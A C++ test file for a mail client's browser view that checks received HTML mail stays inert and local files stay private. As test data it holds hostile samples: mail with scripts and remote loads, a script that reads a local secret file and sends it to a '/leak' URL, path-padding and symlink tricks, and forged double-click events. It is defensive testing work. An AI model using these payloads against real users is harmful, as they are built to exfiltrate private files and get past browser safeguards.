// The mail view as a browser on the real engine: received mail shown safely,
// ordinary browsing, the browser commands, favourites, and web-mail
// encryption with a real double-click on a page from a loopback server.
#include <gtest/gtest.h>

#include <QAction>
#include <QApplication>
#include <QComboBox>
#include <QLineEdit>
#include <QListWidget>
#include <QMenu>
#include <QMdiArea>
#include <QMdiSubWindow>
#include <QMenuBar>
#include <QPushButton>
#include <QSettings>
#include <QSignalSpy>
#include <QTest>
#include <QWebEngineFindTextResult>
#include <QWebEnginePage>
#include <QWebEngineScript>

#include "app/command_ids.h"
#include "app/main_window.h"
#include "browser/browser_view.h"
#include "browser/browser_window.h"
#include "browser/mail_request_filter.h"
#include "mailbox/mailbox_window.h"
#include "mime/plain_display.h"
#include "browser/web_mail_decrypt_dialog.h"
#include "engine_input.h"
#include "mime/plain_display.h"
#include "page_server.h"
#include "platform/local_encoding.h"
#include "platform/paths.h"
#include "support/scoped_env.h"
#include "support/start_dir.h"
#include "ui_fixture.h"
#include "../web/web_fixture.h"

namespace zuv {
namespace {

namespace fs = std::filesystem;
using test::kPartnerAddress;

constexpr int kWait = 20000;
// The test pages count the double-clicks they see.
constexpr const char* kCountDoubleClicks =
    "<script>window.doubleClicks = 0; addEventListener('dblclick', () => ++window.doubleClicks);</script>";

// Waits for the engine's answer to a script or a text request.
template <typename Ask>
QVariant answer(Ask ask) {
  QVariant out;
  bool done = false;
  ask([&](const QVariant& v) {
    out = v;
    done = true;
  });
  EXPECT_TRUE(QTest::qWaitFor([&] { return done; }, kWait));
  return out;
}

QString plainText(QWebEnginePage* page) {
  return answer([page](auto done) { page->toPlainText([done](const QString& t) { done(t); }); }).toString();
}

QVariant script(QWebEnginePage* page, const QString& js) {
  return answer([&](auto done) { page->runJavaScript(js, [done](const QVariant& v) { done(v); }); });
}

void writeLocal(const fs::path& file, const std::string& utf8) { test::writeText(file, localFromUtf8(utf8)); }

// A recording Ui that lets a test look around while the next message is up.
class ProbingUi : public RecordingUi {
 public:
  Answer message(const std::string& text, const std::string& caption, Buttons buttons) override {
    if (const auto probe = std::exchange(whileUp, nullptr)) probe();
    return RecordingUi::message(text, caption, buttons);
  }
  std::function<void()> whileUp;  // runs once
};

class BrowserTest : public testing::Test {
 protected:
  BrowserTest() {
    view.resize(900, 600);
    view.show();
  }

  bool loaded(QWebEnginePage* page, const std::function<void()>& act) {
    QSignalSpy spy(page, &QWebEnginePage::loadFinished);
    act();
    return spy.wait(kWait) && spy.last().value(0).toBool();
  }

  // A user's double-click. Input that comes before the page's first frame
  // is dropped, so the page's own counter says when one got through.
  void doubleClick(QPointF at) {
    const int before = script(view.webPage(), QStringLiteral("window.doubleClicks")).toInt();
    for (int attempt = 0; attempt < 10; ++attempt) {
      test::engineDoubleClick(view.focusProxy(), at);
      if (QTest::qWaitFor([&] { return script(view.webPage(), QStringLiteral("window.doubleClicks")).toInt() > before; },
                          1000))
        return;
    }
    ADD_FAILURE() << "the page never saw the double-click";
  }

  // Waits until what the web page has set going has reached the view. The
  // answers to scripts come back in the order asked, and a double-click
  // reaches the view through the page's channel and then through one script
  // of the view's own: two answers later, either would have arrived.
  void settle() {
    for (int i = 0; i < 2; ++i) script(view.webPage(), QStringLiteral("0"));
  }

  bool qt = (test::ensureQtApp(), true);
  test::TempDir dir;
  test::ScopedStartDir start{dir.path()};
  test::ScopedEnv data{"XDG_DATA_HOME", (dir / "data").string()};
  test::WebStartDir web{dir.path()};
  ProbingUi ui;
  std::unique_ptr<CSQMailBoxDoc> doc = web.openDoc(ui);
  QSettings profile{QString::fromStdString((dir / "profile.ini").string()), QSettings::IniFormat};
  test::PageServer server;
  std::unique_ptr<ui::BrowserView> ownView = std::make_unique<ui::BrowserView>(*doc, web.settings, ui, profile);
  ui::BrowserView& view = *ownView;
};

// Everything a hostile message tries, against a server that counts.
TEST_F(BrowserTest, ReceivedMailRunsNothingAndLoadsNothingRemote) {
  const QString remote = server.url(QString());
  const std::string html =
      "<html><head><meta charset=\"iso-2022-jp\">"
      "<meta http-equiv=\"refresh\" content=\"0; url=" + remote.toStdString() + "/refresh\">"
      "<link rel=\"stylesheet\" href=\"" + remote.toStdString() + "/style.css\"></head><body>"
      "<p>本文です～①</p>"
      "<img src=\"" + remote.toStdString() + "/pixel\">"
      "<iframe src=\"" + remote.toStdString() + "/frame\"></iframe>"
      "<form action=\"" + remote.toStdString() + "/form\" method=\"post\"><input name=\"a\" value=\"b\"></form>"
      "<script>document.body.innerHTML = 'SCRIPT RAN'; document.forms[0].submit();"
      " window.open('" + remote.toStdString() + "/popup'); new Image().src = '" + remote.toStdString() + "/js';</script>"
      "<a id=\"link\" href=\"" + remote.toStdString() + "/clicked\">link</a>"
      "</body></html>";
  writeLocal(dir / "temp" / "bodydata.htm", html);
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(dir / "temp" / "bodydata.htm", {}); }));
  EXPECT_TRUE(view.showingMail());
  const QString text = plainText(view.mailPage());
  EXPECT_TRUE(text.contains(QStringLiteral("本文です～①"))) << text.toStdString();
  EXPECT_FALSE(text.contains(QStringLiteral("SCRIPT RAN")));
  // A page asked for after the mail has loaded: the server accepts
  // connections in the order they came, so once it has counted this one,
  // any request the mail page made would have been counted before it.
  server.page("/after", "<title>after</title>");
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.showAddress(server.url("/after")); }));
  EXPECT_EQ(server.requests(), 1);
  EXPECT_TRUE(view.mailPage()->url().toLocalFile().endsWith(QStringLiteral("bodyview.htm")));
}

TEST_F(BrowserTest, TextBodiesShowAsTextInTheirEncoding) {
  writeLocal(dir / "temp" / "bodydata.txt", "件名～①\n<b>not bold</b> & more");
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(dir / "temp" / "bodydata.txt", {}); }));
  EXPECT_EQ(plainText(view.mailPage()), QStringLiteral("件名～①\n<b>not bold</b> & more"));
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showText(QStringLiteral("表示できません")); }));
  EXPECT_EQ(plainText(view.mailPage()), QStringLiteral("表示できません"));
}

// The display writes a text from any charset in UTF-8 after a mark: the
// page shows what CP932 cannot hold, as sent.
TEST_F(BrowserTest, MarkedBodiesShowInUnicode) {
  const std::string text = "Fran\xC3\xA7ois \xE6\xB1\x89\xE5\xAD\x97 \xF0\x9F\x98\x80 <b>x</b>";
  for (const char* name : {"bodydata.txt", "bodydata.htm"}) {
    test::writeText(dir / "temp" / name, std::string(kUtf8Mark) + text);
    ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(dir / "temp" / name, {}); }));
    const bool html = std::string_view(name).ends_with(".htm");
    EXPECT_EQ(plainText(view.mailPage()), QString::fromUtf8(html ? "Fran\xC3\xA7ois \xE6\xB1\x89\xE5\xAD\x97 \xF0\x9F\x98\x80 x"
                                                               : text.c_str()))
        << name;
  }
}

// A link in a message opens on the ordinary page only when clicked.
TEST_F(BrowserTest, AClickedLinkLeavesTheMailPage) {
  server.page("/clicked", "<title>landed</title>");
  writeLocal(dir / "temp" / "bodydata.htm",
             "<a href=\"" + server.url("/clicked").toStdString() +
                 "\" style=\"display:block;width:400px;height:200px\">click</a>");
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(dir / "temp" / "bodydata.htm", {}); }));
  EXPECT_EQ(server.requests(), 0);
  ASSERT_TRUE(loaded(view.webPage(), [&] { QTest::mouseClick(view.focusProxy(), Qt::LeftButton, {}, QPoint(50, 50)); }));
  EXPECT_FALSE(view.showingMail());
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("landed"));
  EXPECT_EQ(server.requests("/clicked"), 1);
}

// What a mail page may load: the shown message's page, and its images as
// images only; a path is judged as the file system resolves it.
TEST_F(BrowserTest, MailRequestFilterAllowsOnlyTheShownMessagesFiles) {
  const fs::path temp = dir / "temp";
  for (const char* name : {"bodyview.htm", "image.gif", "bodydata.txt", "mimedata.txt", "mdata05.bmp"})
    test::writeText(temp / name, "x");
  test::writeText(dir / "outside.gif", "x");
  fs::create_symlink(dir / "outside.gif", temp / "link.gif");
  ui::MailRequestFilter filter;
  filter.show(temp / "bodyview.htm", {fs::path("./temp/image.gif"), temp / "missing.gif"});
  const QString padding = QString(4200, QLatin1Char('/'));
  auto file = [&](const QString& path) { return QUrl::fromLocalFile(QString::fromStdString(temp.string()) + path); };
  const struct {
    QUrl url;
    bool document;
    bool image;
  } cases[] = {
      {file(QStringLiteral("/bodyview.htm")), true, false},
      {QUrl(file(QStringLiteral("/bodyview.htm")).toString() + QStringLiteral("?m=3")), true, false},
      {file(QStringLiteral("/./gone/../bodyview.htm")), true, false},
      {file(padding + QStringLiteral("bodyview.htm")), true, false},
      {file(QStringLiteral("/image.gif")), false, true},
      {file(padding + QStringLiteral("image.gif")), false, true},
      {file(QStringLiteral("/bodydata.txt")), false, false},
      {file(QStringLiteral("/mimedata.txt")), false, false},
      {file(QStringLiteral("/mdata05.bmp")), false, false},
      {file(padding + QStringLiteral("mdata05.bmp")), false, false},
      {file(QStringLiteral("/link.gif")), false, false},
      {file(QStringLiteral("/../outside.gif")), false, false},
      {file(QStringLiteral("/missing.gif")), false, false},
      {file(QLatin1Char('/') + QString(300, QLatin1Char('a'))), false, false},  // a name too long to resolve
      {QUrl(QStringLiteral("http://127.0.0.1/bodyview.htm")), false, false},
      {QUrl(QStringLiteral("data:text/html,<p>x")), false, false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(filter.allowedDocument(c.url), c.document) << c.url.toString().left(200).toStdString();
    EXPECT_EQ(filter.allowedImage(c.url), c.image) << c.url.toString().left(200).toStdString();
  }
  filter.show(temp / "bodyview.htm", {});
  EXPECT_FALSE(filter.allowedImage(file(QStringLiteral("/image.gif")))) << "the next message has its own images";
}

// A mail links to an HTML page among its own files (as a part written into
// temp under its name would be) by a path too long to resolve unless it is
// normalised first. A click never opens it anywhere: on the web page its
// script would read a private file and send it to the server.
TEST_F(BrowserTest, ALinkToALocalFileOpensNowhere) {
  writeLocal(dir / "secret.txt", "PRIVATE KEY");
  const std::string leak = server.url("/leak").toStdString();
  writeLocal(dir / "temp" / "xuserlink.html",
             "<script>var x = new XMLHttpRequest(); try { x.open('GET', 'file://" + (dir / "secret.txt").string() +
                 "', false); x.send(); } catch (e) {}"
                 " location = '" + leak + "?' + encodeURIComponent(x.responseText || 'nothing');</script>");
  server.page("/after", "<title>after</title>");
  writeLocal(dir / "temp" / "bodydata.htm",
             "<a href=\"." + std::string(4200, '/') +
                 "xuserlink.html\" style=\"display:block;width:400px;height:100px\">click</a>"
                 "<a href=\"" + server.url("/after").toStdString() +
                 "\" style=\"display:block;width:400px;height:100px\">then this</a>");
  ASSERT_TRUE(loaded(view.mailPage(), [&] {
    view.showFile(dir / "temp" / "bodydata.htm", {dir / "temp" / "xuserlink.html"});
  }));
  QTest::mouseClick(view.focusProxy(), Qt::LeftButton, {}, QPoint(50, 50));
  // The second click is taken after the first: once its page is in, the
  // first has done whatever it was going to do.
  ASSERT_TRUE(loaded(view.webPage(), [&] { QTest::mouseClick(view.focusProxy(), Qt::LeftButton, {}, QPoint(50, 150)); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("after"));
  EXPECT_EQ(server.requests("/leak"), 0);
}

// A local page opened on the web page (a saved page, a favourite) reads no
// other file and reaches nothing remote.
TEST_F(BrowserTest, ALocalWebPageReadsNoFilesAndNothingRemote) {
  writeLocal(dir / "secret.txt", "PRIVATE KEY");
  writeLocal(dir / "saved.htm",
             "<script>var read = 'nothing'; var x = new XMLHttpRequest();"
             " try { x.open('GET', 'file://" + (dir / "secret.txt").string() + "', false); x.send(); read = x.responseText; }"
             " catch (e) {}"
             " var done = function () { document.title = 'done:' + read; };"
             " var img = new Image(); img.onload = done; img.onerror = done;"
             " img.src = '" + server.url("/remote.gif").toStdString() + "';</script>");
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.showAddress(QString::fromStdString((dir / "saved.htm").string())); }));
  EXPECT_TRUE(QTest::qWaitFor([&] { return view.webPage()->title().startsWith(QStringLiteral("done:")); }, kWait));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("done:nothing"));
  EXPECT_EQ(server.requests(), 0);
}

// A message frames, embeds and shows what else lies in temp (the previous
// message's decrypted body, the raw message, the last compose text, an
// older message's image) and carries an HTML page as an "image/gif" part.
// Through the real display, only its own image shows.
TEST_F(BrowserTest, AMessageShowsOnlyItsOwnFiles) {
  const fs::path temp = dir / "temp";
  writeLocal(temp / "bodydata.txt", "DECRYPTED-BODY");
  writeLocal(temp / "mdata05.bmp", "COMPOSE-TEXT");
  const std::string gif64 = "R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7";  // a 1x1 GIF
  test::writeText(temp / "older.gif", QByteArray::fromBase64(QByteArray(gif64.c_str())).toStdString());
  std::string html = "<p>BODY</p><img id=\"own\" src=\"logo.gif\"><img id=\"older\" src=\"older.gif\">"
                     "<iframe src=\"xuserlink.html\"></iframe>";
  for (const char* name : {"bodydata.txt", "mimedata.txt", "mdata05.bmp"}) {
    html += std::string("<iframe src=\"") + name + "\"></iframe><object data=\"" + name + "\"></object><embed src=\"" +
            name + "\"><iframe src=\"" + std::string(4200, '/') + (temp / name).string() + "\"></iframe>";
  }
  writeLocal(temp / "mimedata.txt",
             "Subject: RAW-MESSAGE\r\nContent-Type: multipart/related; boundary=b\r\n\r\n"
             "--b\r\nContent-Type: text/html; charset=us-ascii\r\n\r\n" + html + "\r\n"
             "--b\r\nContent-Type: image/gif; name=\"logo.gif\"\r\nContent-Transfer-Encoding: base64\r\n\r\n" + gif64 +
             "\r\n--b\r\nContent-Type: image/gif; name=\"xuserlink.html\"\r\n\r\n"
             "<title>HOSTILE</title><p>HOSTILE-PAGE</p>\r\n--b--\r\n");
  CMailMessage message(ui);
  ASSERT_EQ(message.LoadMessage(kMimeDataFile), 1);
  const std::optional<std::string> body = ShowPlainMail(message, ui);
  ASSERT_TRUE(body);
  ASSERT_EQ(*body, kBodyHtmlFile);
  EXPECT_FALSE(fs::exists(temp / "xuserlink.html")) << "a part is never written under a page's name";
  std::vector<fs::path> images;
  for (const std::string& image : HtmlBodyImages(message)) images.push_back(nativePath(image));
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(nativePath(*body), images); }));
  QTest::qWait(500);  // time for the frames to fill
  auto found = [&](const QString& text) {
    return answer([&](auto done) {
             view.mailPage()->findText(text, {}, [done](const QWebEngineFindTextResult& r) { done(r.numberOfMatches()); });
           }).toInt();
  };
  EXPECT_EQ(found(QStringLiteral("BODY")), 1);
  for (const char* secret : {"DECRYPTED-BODY", "RAW-MESSAGE", "COMPOSE-TEXT", "HOSTILE-PAGE"})
    EXPECT_EQ(found(QString::fromLatin1(secret)), 0) << secret;
  const QVariant widths = answer([&](auto done) {
    view.mailPage()->runJavaScript(
        QStringLiteral("[document.getElementById('own').naturalWidth, document.getElementById('older').naturalWidth]"),
        QWebEngineScript::ApplicationWorld, [done](const QVariant& v) { done(v); });
  });
  EXPECT_EQ(widths.toList().value(0).toInt(), 1) << "its own image shows";
  EXPECT_EQ(widths.toList().value(1).toInt(), 0);
}

// A decrypted body stays on disk only while it is shown: the next message
// takes it away, and the view takes its own copies when it goes.
TEST_F(BrowserTest, ShownBodiesGoWithTheNextMessageAndWithTheView) {
  const fs::path temp = dir / "temp";
  writeLocal(temp / "bodydata.txt", "復号した本文");
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(temp / "bodydata.txt", {}); }));
  EXPECT_TRUE(fs::exists(temp / "bodydata.txt")) << "kept while shown";
  writeLocal(temp / "bodydata.htm", "<p>next</p>");
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(temp / "bodydata.htm", {}); }));
  EXPECT_FALSE(fs::exists(temp / "bodydata.txt"));
  EXPECT_TRUE(fs::exists(temp / "bodydata.htm"));
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.clear(); }));
  EXPECT_FALSE(fs::exists(temp / "bodydata.htm"));

  // A file elsewhere is the user's own, never removed.
  writeLocal(dir / "mine.txt", "mine");
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(dir / "mine.txt", {}); }));
  writeLocal(temp / "bodydata.txt", "復号した本文");
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.showFile(temp / "bodydata.txt", {}); }));
  EXPECT_TRUE(fs::exists(dir / "mine.txt"));
  ownView.reset();
  EXPECT_FALSE(fs::exists(temp / "bodydata.txt"));
  EXPECT_FALSE(fs::exists(temp / "bodyview.htm"));
  EXPECT_FALSE(fs::exists(temp / "bodyview.txt"));
}

TEST_F(BrowserTest, AddressBoxShowsAndListsAndRunsScripts) {
  server.page("/page", "<title>before</title><script>document.title = 'script ran';</script>");
  QComboBox box;
  box.setEditable(true);
  view.attachAddressBox(&box);
  // Typed as a person types: the keys arrive at the box, Return and the
  // keypad's Enter alike; keys sent to its edit field count too.
  QTest::keyClicks(&box, server.url("/page"));
  ASSERT_TRUE(loaded(view.webPage(), [&] { QTest::keyClick(&box, Qt::Key_Return); }));
  EXPECT_FALSE(view.showingMail());
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("script ran"));
  ASSERT_TRUE(loaded(view.webPage(), [&] { QTest::keyClick(&box, Qt::Key_Enter, Qt::KeypadModifier); }));
  ASSERT_TRUE(loaded(view.webPage(), [&] { QTest::keyClick(box.lineEdit(), Qt::Key_Return); }));
  EXPECT_EQ(box.count(), 3) << "Enter lists the same address again";
  EXPECT_EQ(server.requests("/page"), 3);

  // Choosing a listed entry shows it (and lists nothing).
  writeLocal(dir / "local.htm", "<title>local</title>");
  box.addItem(QString::fromStdString((dir / "local.htm").string()));
  ASSERT_TRUE(loaded(view.webPage(), [&] { emit box.activated(3); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("local"));
  EXPECT_EQ(box.count(), 4);
}

TEST_F(BrowserTest, NavigationCommandsAndOpenFile) {
  writeLocal(dir / "a.htm", "<title>A</title>");
  writeLocal(dir / "b.htm", "<title>B</title>");
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.showAddress(QStringLiteral("a.htm")); }));
  EXPECT_TRUE(view.webPage()->url().isLocalFile()) << "a readable file goes by its full path";

  // Ctrl+O: the chosen file is shown; cancelling changes nothing.
  ui.files = {(dir / "b.htm").string()};
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.run(ui::cmd::kFileOpen); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("B"));
  EXPECT_EQ(ui.fileChoices.back().filter,
            "HTML Files|*.htm;*.html|Text Files|*.txt|GIF Files|*.gif|JPEG Files|*.jpg;*.jpeg|AU Files|*.au|AIFF "
            "Files|*.aif;*.aiff|XBM Files|*.xbm|All Files|*.*||");
  // A cancelled choice loads nothing: the next load is the only one started,
  // and it goes back from B.
  QSignalSpy started(view.webPage(), &QWebEnginePage::loadStarted);
  ui.files = {std::nullopt};
  view.run(ui::cmd::kFileOpen);
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("B"));

  ASSERT_TRUE(loaded(view.webPage(), [&] { view.run(ui::cmd::kGoBack); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("A"));
  EXPECT_EQ(started.count(), 1);
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.run(ui::cmd::kGoForward); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("B"));
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.run(ui::cmd::kRefresh); }));

  // The start page of a start directory works offline.
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.run(ui::cmd::kGoStartPage); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("ZUVMJ"));
  EXPECT_TRUE(fs::exists(dir / "start.htm"));
  profile.setValue("Browser/SearchPage", server.url("/search"));
  server.page("/search", "<title>search</title>");
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.run(ui::cmd::kGoSearch); }));
  EXPECT_EQ(view.webPage()->title(), QStringLiteral("search"));
}

TEST_F(BrowserTest, FontCommandsAreZoomLevels) {
  const std::pair<int, int> cases[] = {{ui::cmd::kFontLargest, 4}, {ui::cmd::kFontLarge, 3}, {ui::cmd::kFontMedium, 2},
                                       {ui::cmd::kFontSmall, 1},   {ui::cmd::kFontSmallest, 0}};
  double previous = 10;
  for (const auto& [command, level] : cases) {
    view.run(command);
    EXPECT_EQ(view.textSize(), level);
    EXPECT_LT(view.page()->zoomFactor(), previous);
    previous = view.page()->zoomFactor();
  }
  view.run(ui::cmd::kFontMedium);
  EXPECT_DOUBLE_EQ(view.page()->zoomFactor(), 1.0);
}

class WebMailPageTest : public BrowserTest {
 protected:
  // A compose page from the server, hooked and ready, with the page's own
  // script when given.
  void openCompose(const std::string& to, const std::string& pageScript = {}) {
    server.page("/compose", QByteArray::fromStdString(
        "<!DOCTYPE html><meta charset=\"utf-8\"><title>compose</title>"
        + std::string(kCountDoubleClicks) +
        "<input id=\"to\" value=\"" + to + "\">"
        "<div id=\"compose_editorArea\" contenteditable=\"true\" "
        "style=\"position:absolute;left:20px;top:60px;width:500px;height:200px\">"
        "こんにちは～ ①番の件です。</div>" + pageScript));
    QSignalSpy hooked(&view, &ui::BrowserView::composeHooked);
    view.showAddress(server.url("/compose"));
    ASSERT_TRUE(hooked.wait(kWait));
  }
  void doubleClickCompose() { doubleClick(QPointF(120, 120)); }
  QString composeText() {
    return script(view.webPage(), QStringLiteral("document.getElementById('compose_editorArea').innerText")).toString();
  }
};

TEST_F(WebMailPageTest, DoubleClickYesEncryptsForTheRecipient) {
  openCompose(std::string("Partner &lt;") + kPartnerAddress + "&gt;");
  ui.answers = {Answer::Yes};
  doubleClickCompose();
  ASSERT_TRUE(QTest::qWaitFor([&] { return ui.messages.size() >= 4; }, kWait));
  EXPECT_EQ(utf8FromLocal(ui.messages[0].text), "暗号化しますか？");
  EXPECT_EQ(utf8FromLocal(ui.messages[1].text), "こんにちは～ ①番の件です。");
  EXPECT_EQ(ui.messages[1].caption, "compose_editorArea");
  EXPECT_EQ(utf8FromLocal(ui.messages[3].caption), "暗号化終了");
  EXPECT_TRUE(QTest::qWaitFor([&] { return composeText().startsWith(QStringLiteral("(ツール")); }, kWait));
  const auto plain = web.openByHand(dir / "WebEncrypt" / "mdata05.bmp");
  ASSERT_TRUE(plain);
  EXPECT_EQ(utf8FromLocal(*plain), "こんにちは～ ①番の件です。");

  // One double-click asks once: later page events ask nothing.
  script(view.webPage(), QStringLiteral("document.title = 'changed'"));
  EXPECT_TRUE(QTest::qWaitFor([&] { return view.webPage()->title() == QStringLiteral("changed"); }, kWait));
  settle();
  EXPECT_EQ(ui.messages.size(), 4u);
}

TEST_F(WebMailPageTest, DoubleClickNoOrAnUnknownRecipientLeavesThePage) {
  openCompose("stranger@example.com");
  ui.answers = {Answer::No};
  doubleClickCompose();
  ASSERT_TRUE(QTest::qWaitFor([&] { return ui.messages.size() == 1; }, kWait));
  settle();
  EXPECT_EQ(ui.messages.size(), 1u);
  EXPECT_FALSE(fs::exists(dir / "temp" / "mdata05.bmp"));

  ui.answers = {Answer::Yes};
  doubleClickCompose();
  ASSERT_TRUE(QTest::qWaitFor([&] { return ui.messages.size() == 5; }, kWait));
  EXPECT_EQ(utf8FromLocal(ui.messages[3].text), "受信者がアドレス帳に設定されていません。\n暗号化ソフトが利用できません。");
  EXPECT_EQ(utf8FromLocal(ui.messages[4].caption), "暗号化失敗");
  EXPECT_EQ(composeText(), QStringLiteral("こんにちは～ ①番の件です。"));
  EXPECT_TRUE(fs::is_empty(dir / "WebEncrypt"));
}

// A page that double-clicks its own compose area, over and over, asks
// nothing; the user's double-click asks once, and the engine answers while
// the question is up.
TEST_F(WebMailPageTest, OnlyTheUsersDoubleClickAsksAndOnlyOnce) {
  openCompose(kPartnerAddress,
              "<script>window.forged = 0; setInterval(function () {"
              " document.getElementById('compose_editorArea').dispatchEvent(new MouseEvent('dblclick'));"
              " ++window.forged; }, 20);</script>");
  auto forgedAtLeast = [&](int n) {
    return QTest::qWaitFor([&] { return script(view.webPage(), QStringLiteral("window.forged")).toInt() >= n; }, kWait);
  };
  ASSERT_TRUE(forgedAtLeast(20));
  EXPECT_TRUE(ui.messages.empty());

  bool engineAnswered = false;
  ui.whileUp = [&] {
    engineAnswered = script(view.webPage(), QStringLiteral("window.forged")).isValid();
  };
  ui.answers = {Answer::No};
  doubleClickCompose();
  ASSERT_TRUE(QTest::qWaitFor([&] { return !ui.messages.empty(); }, kWait));
  EXPECT_TRUE(engineAnswered);
  const int forged = script(view.webPage(), QStringLiteral("window.forged")).toInt();
  ASSERT_TRUE(forgedAtLeast(forged + 20));
  ASSERT_EQ(ui.messages.size(), 1u);
  EXPECT_EQ(utf8FromLocal(ui.messages[0].text), "暗号化しますか？");
}

TEST_F(BrowserTest, APageWithoutAComposeAreaAsksNothing) {
  server.page("/plain", QByteArray(kCountDoubleClicks) + "<p style=\"height:400px\">just a page</p>");
  ASSERT_TRUE(loaded(view.webPage(), [&] { view.showAddress(server.url("/plain")); }));
  doubleClick(QPointF(100, 100));
  settle();
  EXPECT_TRUE(ui.messages.empty());
}

// Dialog 2005 with three saved cipher files: the view shows the third.
TEST_F(WebMailPageTest, EncryptedWebMailDisplayShowsTheLastOfThree) {
  std::vector<fs::path> saved;
  for (const char* text : {"一通目", "二通目", "三通目～①"}) {
    ComposePage page{localFromUtf8(kPartnerAddress), localFromUtf8(text)};
    ui.answers = {Answer::Yes};
    CipherCascade cascade(web.settings, ui);
    ASSERT_EQ(AnswerComposeDoubleClick(*doc, cascade, page, [](const std::string&) {}, ui),
              WebEncryptOutcome::Encrypted);
    saved.push_back(dir / ("saved" + std::to_string(saved.size())) / "mdata05.bmp");
    fs::create_directories(saved.back().parent_path());
    fs::copy_file(dir / "WebEncrypt" / "mdata05.bmp", saved.back());
  }
  ui.messages.clear();
  for (const fs::path& f : saved) ui.files.push_back(f.string());
  test::whenModal([&](QWidget* modal) {
    auto* dialog = qobject_cast<ui::WebMailDecryptDialog*>(modal);
    ASSERT_NE(dialog, nullptr);
    dialog->addressEdit()->setText(QString::fromLatin1(kPartnerAddress));
    for (int i = 0; i < 3; ++i) QTest::mouseClick(dialog->findChild<QPushButton*>("1018"), Qt::LeftButton);
    EXPECT_EQ(dialog->list()->count(), 3);
    dialog->accept();
  });
  ASSERT_TRUE(loaded(view.mailPage(), [&] { view.run(ui::cmd::kCryptedWebMail); }));
  EXPECT_TRUE(ui.messages.empty());
  EXPECT_EQ(ui.fileChoices.back().filter, "BMP Files|*.bmp|All Files|*.*||");
  EXPECT_EQ(plainText(view.mailPage()), QStringLiteral("三通目～①"));
}

TEST_F(BrowserTest, DecryptDialogListRules) {
  ui::WebMailDecryptDialog dialog(ui);
  for (int i = 0; i < 21; ++i) dialog.list()->addItem(QStringLiteral("f%1.bmp").arg(i));
  dialog.list()->setCurrentRow(0);
  QTest::mouseClick(dialog.findChild<QPushButton*>("1029"), Qt::LeftButton);
  EXPECT_EQ(dialog.list()->item(0)->text(), QStringLiteral("f1.bmp"));
  dialog.accept();
  EXPECT_EQ(dialog.paths().size(), 20u);
  EXPECT_TRUE(ui.messages.empty()) << "exactly 20 entries are not too many";
  dialog.list()->addItem(QStringLiteral("f21.bmp"));
  dialog.accept();
  EXPECT_EQ(dialog.paths().size(), 20u);
  ASSERT_EQ(ui.messages.size(), 1u);
  EXPECT_EQ(utf8FromLocal(ui.messages[0].text), "ファイルが多すぎます。\n最大で 20 です。");
  EXPECT_EQ(dialog.addressEdit()->maxLength(), 200);
}

// The favourites pop-up of the mailbox menu, filled from the folder.
class FavouritesMenuTest : public test::UiTest {};

QStringList popupLayout(QMenu* menu) {
  QStringList out;
  for (QAction* a : menu->actions()) {
    if (a->menu()) out << a->text() + QStringLiteral("/[") + popupLayout(a->menu()).join(QLatin1Char(' ')) + QStringLiteral("]");
    else out << QStringLiteral("%1=%2").arg(a->text()).arg(a->property("commandId").toInt());
  }
  return out;
}

QMenu* favouritesPopup(ui::MainWindow& w) {
  for (QAction* a : w.menuBar()->actions()) {
    if (a->text() == QStringLiteral("お気に入り")) return a->menu();
  }
  return nullptr;
}

TEST_F(FavouritesMenuTest, FilledOnceWithSubfoldersFirst) {
  test::ScopedEnv data{"XDG_DATA_HOME", (dir_ / "data").string()};
  const fs::path favourites = dir_ / "data" / "zuvenna" / "Favorites";
  test::WebStartDir web(dir_.path());
  test::writeText(dir_ / "dummy2.txt", "");
  test::writeText(dir_ / "dummy3.txt", "");
  test::writeText(dir_ / "page.htm", "<title>favourite</title>");
  const std::string url = "URL=file://" + (dir_ / "page.htm").string() + "\n";
  fs::create_directories(favourites / "z");
  test::writeText(favourites / "b.url", "[InternetShortcut]\n" + url);
  test::writeText(favourites / "A.url", "[InternetShortcut]\n" + url);
  test::writeText(favourites / "z" / "c.url", "[InternetShortcut]\n" + url);
  test::writeText(favourites / "x.URL", "[InternetShortcut]\n" + url);
  startApp();
  ASSERT_EQ(popupLayout(favouritesPopup(window())), QStringList{QStringLiteral("リストを追加=32849")});
  window().runCommand(ui::cmd::kAddFavourite);
  const QStringList expected = {QStringLiteral("z/[c=3586]"), QStringLiteral("A=3584"), QStringLiteral("b=3585")};
  EXPECT_EQ(popupLayout(favouritesPopup(window())), expected);

  auto* mailbox = qobject_cast<ui::MailboxWindow*>(window().activeChild());
  ASSERT_NE(mailbox, nullptr);
  ui::BrowserWindow* browser = mailbox->browser();
  ASSERT_NE(browser, nullptr);
  QSignalSpy spy(browser->view().webPage(), &QWebEnginePage::loadFinished);
  window().runCommand(3585);
  ASSERT_TRUE(spy.wait(kWait));
  EXPECT_EQ(browser->view().webPage()->title(), QStringLiteral("favourite"));
